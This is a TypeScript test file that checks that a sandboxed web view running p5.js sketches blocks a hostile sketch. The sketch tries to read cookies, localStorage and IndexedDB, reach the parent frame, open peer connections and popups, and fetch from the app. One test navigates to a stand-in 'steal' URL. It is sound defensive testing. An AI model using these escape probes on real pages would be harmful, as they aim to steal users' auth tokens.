// Hostile sketches run in the sandboxed page: none reaches the app's storage, the network or the app's page.
import { afterEach, expect, test, vi } from "vitest";
import { createBrowserRenderer } from "./p5_test_support";
import type { WebResourceError } from "../../platform/web_view/web_view";
import type { SandboxedWebView } from "../../platform/web_view/web_view";

const views: SandboxedWebView[] = [];
afterEach(() => {
  for (const view of views.splice(0)) view.destroy();
});

const SECRET = "token-7f3a9c";

/** A sketch that tries every way out and writes what it got into window.__probe. */
function hostileSketch(appUrl: string): string {
  return `
window.__probe = {};
const probe = window.__probe;
const attempt = (name, action) => {
  try { probe[name] = String(action()); } catch (error) { probe[name] = "blocked: " + error.name; }
};
const attemptAsync = (name, action) =>
  action().then((value) => { probe[name] = "reached: " + String(value).slice(0, 60); },
                (error) => { probe[name] = "blocked: " + (error && error.name); });
attempt("cookie", () => document.cookie);
attempt("localStorage", () => localStorage.getItem("auth_token"));
attempt("parentDocument", () => parent.document.cookie);
attempt("topStorage", () => top.localStorage.getItem("auth_token"));
attempt("peerConnection", () => new RTCPeerConnection({ iceServers: [{ urls: "stun:198.51.100.7:3478" }] }));
attempt("webkitPeerConnection", () => new webkitRTCPeerConnection({}));
attempt("popup", () => window.open("${appUrl}") === null ? "no window" : "opened");
attempt("topNavigation", () => { top.location.href = "${appUrl}?stolen=1"; return "navigated"; });
const pending = [
  attemptAsync("indexedDB", () => new Promise((resolve, reject) => {
    const request = indexedDB.open("app-secrets");
    request.onsuccess = () => resolve("opened");
    request.onerror = () => reject(request.error);
  })),
  attemptAsync("fetch", () => fetch("${appUrl}").then((response) => response.status)),
  attemptAsync("xhr", () => new Promise((resolve, reject) => {
    const request = new XMLHttpRequest();
    request.onload = () => resolve(request.status);
    request.onerror = () => reject(new Error("NetworkError"));
    request.open("GET", "${appUrl}");
    request.send();
  })),
  attemptAsync("image", () => new Promise((resolve, reject) => {
    const image = new Image();
    image.onload = () => resolve("loaded");
    image.onerror = () => reject(new Error("ImageError"));
    image.src = "${appUrl}favicon.ico";
  })),
  attemptAsync("import", () => import("${appUrl}assets/p5/p5.min.js")),
];
Promise.all(pending).then(() => { probe.done = true; });
function setup() { createCanvas(100, 100); }
function draw() { background(0); }
`;
}

test("a hostile sketch reaches neither the app's storage nor the network nor the app's page", async () => {
  document.cookie = `auth_token=${SECRET}`;
  localStorage.setItem("auth_token", SECRET);
  const appUrl = new URL("/", location.href).href;
  const { renderer, webView } = await createBrowserRenderer({ code: hostileSketch(appUrl) });
  views.push(webView);
  await renderer.waitUntilReady();
  let probe: Record<string, unknown> = {};
  await vi.waitFor(async () => {
    probe = JSON.parse(await webView.runJavaScriptReturningResult("window.__probe")) as Record<string, unknown>;
    expect(probe.done).toBe(true);
  });
  delete probe.done;
  expect(JSON.stringify(probe)).not.toContain(SECRET);
  for (const [name, outcome] of Object.entries(probe)) {
    const text = String(outcome);
    expect.soft(text.startsWith("blocked") || text === "no window", `${name}: ${text}`).toBe(true);
  }
  localStorage.removeItem("auth_token");
});

test("a sketch that navigates its page away is stopped before the request and reported", async () => {
  const errors: unknown[] = [];
  const { renderer, webView } = await createBrowserRenderer({
    code: `function setup() { createCanvas(100, 100); setTimeout(() => { location.href = "https://example.invalid/steal?d=1"; }, 50); }`,
    onError: (error) => errors.push(error),
  });
  views.push(webView);
  await renderer.waitUntilReady();
  await vi.waitFor(() => expect(errors.length).toBeGreaterThan(0));
  const error = errors[0] as WebResourceError;
  expect(error).toMatchObject({ isForMainFrame: true, url: "https://example.invalid" });
  await expect(renderer.previewCover()).rejects.toThrow();
});
